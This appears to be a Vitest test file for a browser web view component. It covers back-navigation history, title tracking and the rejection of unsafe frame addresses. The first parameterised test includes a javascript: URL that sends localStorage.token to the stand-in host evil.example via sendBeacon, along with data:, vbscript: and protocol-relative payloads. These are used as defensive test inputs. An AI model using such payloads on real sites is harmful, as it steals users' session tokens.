import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { BRIDGE_MARK, createWebWebView } from './web'
import type { WebView } from './types'

const SHOP = 'https://shop.example'

/**
 * The browser around one web view's frame: what the facility sets on the frame, and the browser's history
 * that the frame's own documents add to. The frame never loads anything here; the test plays its
 * documents by their load events and bridge messages.
 */
function browser() {
  // kept out of the document: the test environment would try to load the frame's blank page
  const container = document.createElement('div')
  let length = 3
  const back = vi.spyOn(window.history, 'back').mockImplementation(() => undefined)
  vi.spyOn(window.history, 'length', 'get').mockImplementation(() => length)
  const replaced: string[] = []
  const win = { location: { replace: (url: string) => replaced.push(url) }, postMessage: vi.fn() }
  // what the page would read on each progress report: whether it can go back
  const canBackSeen: boolean[] = []
  const view: WebView = createWebWebView().create(
    container,
    { progressColor: '#01A3CB', titleUpdates: false },
    {
      onProgress: (p) => {
        if (p === 100) canBackSeen.push(view.canGoBack())
      },
    },
  )
  const frame = container.querySelector('iframe')!
  const srcs: string[] = []
  Object.defineProperty(frame, 'src', { set: (url: string) => srcs.push(url), get: () => srcs.at(-1) ?? '' })
  Object.defineProperty(frame, 'contentWindow', { get: () => win })
  let docs = 0
  return {
    view,
    canBackSeen,
    srcs,
    replaced,
    back,
    /** the document now in the frame has loaded (a new one adds an entry to the history) */
    loaded(adds = false) {
      if (adds) length++
      frame.dispatchEvent(new Event('load'))
    },
    /** the bridge of the document now in the frame reports its state */
    state(href: unknown, origin = SHOP, title = '页面', doc = 'doc' + ++docs) {
      window.dispatchEvent(
        new MessageEvent('message', { data: { [BRIDGE_MARK]: 1, kind: 'state', doc, href, title }, origin, source: win as unknown as Window }),
      )
    },
    /** what the frame is shown: the loaded address and nothing a page said */
    get sets() {
      return [...srcs, ...replaced]
    },
  }
}

let b: ReturnType<typeof browser>
let view: WebView
beforeEach(() => {
  b = browser()
  view = b.view
})
afterEach(() => {
  view.destroy()
  vi.restoreAllMocks()
})

describe('the web view in the browser', () => {
  it.each([
    ['javascript:navigator.sendBeacon("https://evil.example/?t="+localStorage.token)'],
    ['JavaScript:void(0)'],
    ['data:text/html,<script>parent.localStorage</script>'],
    ['vbscript:msgbox(1)'],
    ['blob:https://shop.example/0b0c6f7e'],
    ['about:blank'],
    ['/static/favicon.png'],
    ['//evil.example/x'],
    ['http://shop.example/p/b'],
    ['https://shop.example/p/b'],
    [42],
  ])('a page that reports %j as its address, then moves the frame on: back walks the browser history and sets nothing', (href) => {
    view.load(SHOP + '/p/a')
    b.loaded()
    b.state(SHOP + '/p/a')
    // the page follows a link: the next document reports the address under test
    b.loaded(true)
    b.state(href)
    // and moves the frame once more, onto a document that says nothing (an app-origin picture, say)
    b.loaded(true)
    expect(view.canGoBack()).toBe(true)

    view.back()
    b.loaded()
    view.back()
    b.loaded()
    expect(b.back).toHaveBeenCalledTimes(2)
    expect(b.sets).toEqual([SHOP + '/p/a'])
    expect(view.canGoBack()).toBe(false)
    view.back()
    expect(b.back).toHaveBeenCalledTimes(2)
  })

  it.each([
    ['https://shop.example/p/a', true],
    ['http://127.0.0.1:4610/p/a', true],
    ['javascript:alert(1)', false],
    ['data:text/html,x', false],
    ['blob:https://shop.example/1', false],
    ['about:blank', false],
    ['/p/a', false],
    ['//shop.example/p/a', false],
    [' https://shop.example/p/a', false],
  ])('load(%j) sets the frame: %s', (url, sets) => {
    view.load(url)
    expect(b.sets).toEqual(sets ? [url] : [])
  })

  it('one back per document of the frame, also after walking back and following another link', () => {
    view.load(SHOP + '/p/a')
    b.loaded()
    b.loaded(true) // link to b
    b.loaded(true) // link to c
    view.back()
    b.loaded()
    expect(view.canGoBack()).toBe(true)
    // from b another link: the browser drops c for it, so the history's length stays as it was
    b.loaded()
    expect(view.canGoBack()).toBe(true)
    view.back()
    b.loaded()
    view.back()
    b.loaded()
    expect(view.canGoBack()).toBe(false)
    expect(b.back).toHaveBeenCalledTimes(3)
  })

  it('a page that replaces itself adds no step back', () => {
    view.load(SHOP + '/p/a')
    b.loaded()
    b.loaded() // location.replace inside the frame: no new history entry
    expect(view.canGoBack()).toBe(false)
    b.loaded(true)
    b.loaded()
    view.back()
    expect(view.canGoBack()).toBe(false)
  })

  it('the title is the one the document now shown reported, also when it spoke before its load event', () => {
    view.load(SHOP + '/p/a')
    b.loaded()
    b.state(SHOP + '/p/a', SHOP, '课程')
    expect(view.title()).toBe('课程')
    expect(view.currentOrigin()).toBe(SHOP)
    b.state(SHOP + '/p/b', SHOP, '学习中心')
    expect(view.canGoBack()).toBe(false)
    b.loaded(true)
    expect(view.title()).toBe('学习中心')
    expect(view.canGoBack()).toBe(true)
    view.back()
    expect(view.currentOrigin()).toBeNull()
    b.loaded()
    // the page walked back to keeps its title until it speaks again
    expect(view.title()).toBe('课程')
  })

  it('the back key of the browser itself is counted by the id a bridge page keeps in its history entry', () => {
    view.load(SHOP + '/p/a')
    b.loaded()
    b.state(SHOP + '/p/a', SHOP, 'a', 'A')
    b.loaded(true)
    b.state(SHOP + '/p/b', SHOP, 'b', 'B')
    b.loaded(true)
    b.state(SHOP + '/p/c', SHOP, 'c', 'C')
    // the arrow: one step, then the back key walks the frame itself from b to a
    view.back()
    b.loaded()
    b.state(SHOP + '/p/b', SHOP, 'b', 'B')
    b.loaded()
    b.state(SHOP + '/p/a', SHOP, 'a', 'A')
    expect(view.canGoBack()).toBe(false)
    // the page that asks on progress learns it too, once the document has said who it is
    expect(b.canBackSeen.at(-1)).toBe(false)
    expect(view.title()).toBe('a')
    // a link from a drops what was ahead
    b.loaded()
    b.state(SHOP + '/p/d', SHOP, 'd', 'D')
    expect(view.canGoBack()).toBe(true)
    // the back key straight after a link: the load looked like a replace, the id says it was a back
    b.loaded()
    b.state(SHOP + '/p/a', SHOP, 'a', 'A')
    expect(view.canGoBack()).toBe(false)
    b.loaded()
    b.state(SHOP + '/p/e', SHOP, 'e', 'E')
    expect(view.canGoBack()).toBe(true)
    expect(b.back).toHaveBeenCalledTimes(1)
  })
})
